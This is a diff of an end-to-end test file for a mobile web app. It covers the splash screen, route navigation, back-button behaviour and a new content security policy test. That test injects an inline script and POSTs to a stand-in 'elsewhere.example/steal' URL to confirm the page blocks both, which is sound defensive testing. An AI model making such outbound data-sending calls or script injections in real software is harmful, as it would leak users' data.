@@ -1,6 +1,5 @@
 import { test, expect, openApp, stack, pushRoute, waitForFrame } from './support/fixtures';
 import { en, vi } from './support/texts';
-import { routes } from '../src/foundation/navigation/routes';
 
 test.describe('start-up', () => {
   test('shows the splash for at least two seconds, then the shell route', async ({ page, sim }) => {
@@ -62,9 +61,12 @@ test.describe('start-up', () => {
 test.describe('page stack', () => {
   test('every route name opens its page with its argument', async ({ page, sim }) => {
     await openApp(page, sim);
-    for (const name of Object.keys(routes)) {
+    const names = await page.evaluate(() => window.__labo!.routeNames());
+    expect(names).toHaveLength(44);
+    for (const name of names) {
       if (name === '/appStart2') continue;
-      const argument = { probe: name };
+      // An id, for the pages about one record.
+      const argument = { id: '1', probe: name };
       await pushRoute(page, name, argument);
       await expect.poll(() => stack(page)).toEqual(['/appStart2', name]);
       expect(await page.evaluate(() => window.__labo!.topArgument())).toEqual(argument);
@@ -75,21 +77,22 @@ test.describe('page stack', () => {
 
   test('pushNamed resolves with the value the page closes with', async ({ page, sim }) => {
     await openApp(page, sim);
-    const result = page.evaluate(() => window.__labo!.pushNamed('/customers'));
-    await expect.poll(() => stack(page)).toEqual(['/appStart2', '/customers']);
+    const result = page.evaluate(() => window.__labo!.pushNamed('/__probe'));
+    await expect.poll(() => stack(page)).toEqual(['/appStart2', '/__probe']);
     await page.evaluate(() => window.__labo!.pop({ saved: 'OK' }));
     expect(await result).toEqual({ saved: 'OK' });
   });
 
   test('the back button and the back arrow close the top page; the first page stays', async ({ page, sim }) => {
     await openApp(page, sim);
-    await pushRoute(page, '/invoice');
-    await pushRoute(page, '/design');
-    await expect.poll(() => stack(page)).toEqual(['/appStart2', '/invoice', '/design']);
+    await pushRoute(page, '/__probe', 1);
+    await pushRoute(page, '/__probe', 2);
+    await expect.poll(() => stack(page)).toEqual(['/appStart2', '/__probe', '/__probe']);
     // The sign-in page under them shows its loading spinner while it starts; the back button closes that first.
     await expect.poll(() => page.evaluate(() => window.__labo!.overlays())).toEqual([]);
     await page.evaluate(() => window.__labo!.back());
-    await expect.poll(() => stack(page)).toEqual(['/appStart2', '/invoice']);
+    await expect.poll(() => stack(page)).toEqual(['/appStart2', '/__probe']);
+    expect(await page.evaluate(() => window.__labo!.topArgument())).toBe(1);
     await page.locator('.ion-page:not(.ion-page-hidden) [data-testid="app-bar-back"]').last().click();
     await expect.poll(() => stack(page)).toEqual(['/appStart2']);
     await page.evaluate(() => window.__labo!.back());
@@ -101,5 +104,41 @@ test.describe('page stack', () => {
     const result = await page.evaluate(() => window.__labo!.pushNamed('/noSuchPage', 1));
     expect(result).toBeUndefined();
     expect(await stack(page)).toEqual(['/appStart2']);
+  });
+
+  test('an argument that its route refuses opens nothing', async ({ page, sim }) => {
+    await openApp(page, sim);
+    // The order detail takes an order id, not a number.
+    const result = await page.evaluate(() => window.__labo!.pushNamed('/detailDesign', 42));
+    expect(result).toBeUndefined();
+    expect(await stack(page)).toEqual(['/appStart2']);
+  });
+});
+
+test.describe('content security policy', () => {
+  test('the page refuses inline and foreign scripts and connections to other servers', async ({ page, sim, cspViolations }) => {
+    await openApp(page, sim);
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+    expect(policy).toContain("script-src 'self'");
+    // Scripts evaluated by the test driver are exempt from the policy, so eval is checked in the policy itself.
+    expect(policy).not.toContain('unsafe-eval');
+    const outcome = await page.evaluate(async () => {
+      const inline = document.createElement('script');
+      inline.textContent = 'window.__inlineRan = true;';
+      document.head.append(inline);
+      let connected = true;
+      try {
+        await fetch('https://elsewhere.example/steal', { method: 'POST', body: 'x' });
+      } catch {
+        connected = false;
+      }
+      await new Promise((done) => setTimeout(done, 100));
+      return { inline: (window as { __inlineRan?: boolean }).__inlineRan === true, connected };
+    });
+    expect(outcome).toEqual({ inline: false, connected: false });
+    await expect.poll(() => cspViolations.length).toBeGreaterThanOrEqual(2);
+    expect(cspViolations.join('\n')).toMatch(/script-src/);
+    expect(cspViolations.join('\n')).toMatch(/connect-src/);
+    cspViolations.splice(0);
   });
 });
